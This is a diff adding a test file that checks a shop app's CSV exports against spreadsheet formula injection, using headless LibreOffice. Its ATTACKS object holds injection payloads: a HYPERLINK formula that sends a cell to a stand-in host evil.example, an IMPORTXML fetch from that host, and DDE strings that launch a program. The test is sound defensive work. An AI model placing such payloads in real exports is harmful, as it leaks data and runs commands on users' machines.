@@ -1,0 +1,223 @@
+import { spawnSync } from "node:child_process";
+import { mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import { pathToFileURL } from "node:url";
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { EXPORT_TYPES, type ExportType } from "@/lib/export";
+import { billItems, bills, customers, items, udharLedger } from "@/lib/schema";
+import { api, createOwner, testDatabase } from "../helpers/app";
+
+/** A cell as the spreadsheet read it: its type, its value, the text it shows, and its formula if any. */
+type Cell = { type: string; value: string | null; text: string; formula: string | null };
+
+const ATTACKS = {
+  link: '=HYPERLINK("http://evil.example/?leak="&A1,"देखो")',
+  fetch: '=IMPORTXML("http://evil.example","//a")',
+  at: "@SUM(1+1)",
+  plus: "+cmd|' /C calc'!A0",
+  minus: "-2+3+cmd|' /C calc'!A0",
+  tab: "\t=1+1",
+};
+
+function decode(xml: string): string {
+  return xml
+    .replace(/<text:s text:c="(\d+)"\/>/g, (_, count) => " ".repeat(Number(count)))
+    .replace(/<text:s\/>/g, " ")
+    .replace(/<text:tab\/>/g, "\t")
+    .replace(/<[^>]+>/g, "")
+    .replace(/&quot;/g, '"')
+    .replace(/&apos;/g, "'")
+    .replace(/&lt;/g, "<")
+    .replace(/&gt;/g, ">")
+    .replace(/&amp;/g, "&");
+}
+
+function attribute(attributes: string, name: string): string | null {
+  const match = new RegExp(`${name}="([^"]*)"`).exec(attributes);
+  return match ? decode(match[1]) : null;
+}
+
+/** The rows of a flat OpenDocument spreadsheet, each row's cells by the header row's names. */
+function readSheet(fods: string): Record<string, Cell>[] {
+  const rows = [...fods.matchAll(/<table:table-row[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(([, row]) =>
+    [...row.matchAll(/<table:table-cell([^>]*?)(?:\/>|>([\s\S]*?)<\/table:table-cell>)/g)].flatMap(
+      ([, attributes, content = ""]) => {
+        const cell: Cell = {
+          type: attribute(attributes, "office:value-type") ?? "empty",
+          value:
+            attribute(attributes, "office:value") ??
+            attribute(attributes, "office:date-value") ??
+            attribute(attributes, "office:string-value"),
+          text: [...content.matchAll(/<text:p>([\s\S]*?)<\/text:p>/g)].map(([, p]) => decode(p)).join("\n"),
+          formula: attribute(attributes, "table:formula"),
+        };
+        return Array<Cell>(Number(attribute(attributes, "table:number-columns-repeated") ?? 1)).fill(cell);
+      },
+    ),
+  );
+  const [header, ...body] = rows;
+  return body.map((cells) => Object.fromEntries(header.map((name, index) => [name.text, cells[index]])));
+}
+
+const sheets = {} as Record<ExportType, Record<string, Cell>[]>;
+const seeded = { createdAt: "" };
+let folder = "";
+
+beforeAll(async () => {
+  const owner = await createOwner();
+  const { db } = testDatabase();
+  await db.insert(items).values({
+    userId: owner.userId,
+    name: ATTACKS.link,
+    hindiName: ATTACKS.at,
+    category: "Grocery",
+    brand: ATTACKS.plus,
+    unit: "kg",
+    mrp: 40.5,
+    stock: -2,
+    barcode: "8901234567890",
+    hsn: ATTACKS.minus,
+    expiry: "2027-03-31",
+  });
+  const [customer] = await db
+    .insert(customers)
+    .values([
+      {
+        userId: owner.userId,
+        name: ATTACKS.fetch,
+        phone: "98765-43210",
+        address: ATTACKS.tab,
+        udhar: 1250.75,
+      },
+      { userId: owner.userId, name: "सीता", phone: "+91 98765 43210", udhar: -3.5 },
+      { userId: owner.userId, name: "गीता", phone: "9876543210" },
+    ])
+    .returning();
+  seeded.createdAt = customer.createdAt!;
+  const [bill] = await db
+    .insert(bills)
+    .values({
+      userId: owner.userId,
+      billNo: "BILL-1766000000000",
+      customerName: ATTACKS.link,
+      customerPhone: "-98765 43210",
+      subtotal: 100.5,
+      discount: 0,
+      total: 100.5,
+      paid: 50.25,
+      paymentMode: "cash",
+    })
+    .returning();
+  await db
+    .insert(billItems)
+    .values({ billId: bill.id, itemName: ATTACKS.at, qty: 1.5, mrp: 67, amount: 100.5, gst: 5 });
+  await db.insert(udharLedger).values({
+    userId: owner.userId,
+    customerId: customer.id,
+    billId: bill.id,
+    type: "debit",
+    amount: 50.25,
+    note: ATTACKS.link,
+  });
+
+  folder = mkdtempSync(join(tmpdir(), "shop-export-"));
+  const files = await Promise.all(
+    EXPORT_TYPES.map(async (type) => {
+      const response = await api(`/api/export?type=${type}`, { owner });
+      expect(response.status).toBe(200);
+      const file = join(folder, `${type}.csv`);
+      writeFileSync(file, new Uint8Array(await response.arrayBuffer()));
+      return file;
+    }),
+  );
+  // One run of the spreadsheet program for all five files, with a profile of its own.
+  const converted = spawnSync(
+    "soffice",
+    [
+      `-env:UserInstallation=${pathToFileURL(join(folder, "profile")).href}`,
+      "--headless",
+      "--infilter=CSV:44,34,76,1",
+      "--convert-to",
+      "fods",
+      "--outdir",
+      folder,
+      ...files,
+    ],
+    { encoding: "utf8", timeout: 90_000 },
+  );
+  if (converted.error || converted.status !== 0) {
+    throw new Error(
+      `LibreOffice Calc could not convert the exports (apt-get install -y libreoffice-calc-nogui): ${converted.error ?? converted.stderr}`,
+    );
+  }
+  for (const type of EXPORT_TYPES)
+    sheets[type] = readSheet(readFileSync(join(folder, `${type}.fods`), "utf8"));
+}, 120_000);
+
+afterAll(() => {
+  if (folder) rmSync(folder, { recursive: true, force: true });
+});
+
+/** A stored text as the spreadsheet shows it: as stored, after the apostrophe that keeps it from running. */
+const shown = (text: string) => `'${text}`;
+
+describe("the exports opened in a spreadsheet program", () => {
+  it.each(EXPORT_TYPES)("%s: no cell is a formula", (type) => {
+    const cells = sheets[type].flatMap((row) => Object.values(row));
+    expect(cells.length).toBeGreaterThan(0);
+    expect(cells.filter((cell) => cell.formula !== null)).toEqual([]);
+  });
+
+  it("reads the customers' phones, balances and dates as before", () => {
+    const rows = sheets.customers;
+    expect(rows.map((row) => [row.Phone.type, row.Phone.text])).toEqual([
+      ["string", "98765-43210"],
+      ["string", "+91 98765 43210"],
+      ["float", "9876543210"],
+    ]);
+    expect(rows.map((row) => [row["उधार"].type, row["उधार"].value])).toEqual([
+      ["float", "1250.75"],
+      ["float", "-3.5"],
+      ["float", "0"],
+    ]);
+    expect(rows[0]["जुड़े"]).toMatchObject({ type: "date", value: seeded.createdAt.replace(" ", "T") });
+    expect(rows.map((row) => row["नाम"])).toMatchObject([
+      { type: "string", text: shown(ATTACKS.fetch) },
+      { type: "string", text: "सीता" },
+      { type: "string", text: "गीता" },
+    ]);
+    expect(rows[0]["पता"]).toMatchObject({ type: "string", text: shown(ATTACKS.tab) });
+  });
+
+  it("reads the items' prices, stock and dates as before", () => {
+    const [item] = sheets.items;
+    expect([item.MRP.type, item.MRP.value, item["स्टॉक"].value]).toEqual(["float", "40.5", "-2"]);
+    expect(item.Barcode).toMatchObject({ type: "float", value: "8901234567890" });
+    expect(item.Expiry).toMatchObject({ type: "date", value: "2027-03-31" });
+    expect(
+      [item["नाम"], item["हिंदी नाम"], item.Brand, item.HSN].map((cell) => [cell.type, cell.text]),
+    ).toEqual([ATTACKS.link, ATTACKS.at, ATTACKS.plus, ATTACKS.minus].map((text) => ["string", shown(text)]));
+  });
+
+  it("reads the bills' amounts, balances, phones and dates as before", () => {
+    for (const [type, total] of [
+      ["bills", "कुल"],
+      ["bills-detailed", "बिल कुल"],
+    ] as const) {
+      const [bill] = sheets[type];
+      expect([bill[total], bill["भुगतान"], bill["बकाया"]].map((cell) => [cell.type, cell.value])).toEqual([
+        ["float", "100.5"],
+        ["float", "50.25"],
+        ["float", "50.25"],
+      ]);
+      expect(bill.Phone).toMatchObject({ type: "string", text: "-98765 43210" });
+      expect(bill["तारीख"].type).toBe("date");
+      expect(bill["ग्राहक"]).toMatchObject({ type: "string", text: shown(ATTACKS.link) });
+    }
+    expect(sheets["bills-detailed"][0]["रकम"]).toMatchObject({ type: "float", value: "100.5" });
+    expect(sheets.udhar[0]["रकम"]).toMatchObject({ type: "float", value: "50.25" });
+    expect(sheets["bills-detailed"][0]["सामान"]).toMatchObject({ type: "string", text: shown(ATTACKS.at) });
+    expect(sheets.udhar[0]["नोट"]).toMatchObject({ type: "string", text: shown(ATTACKS.link) });
+  });
+});
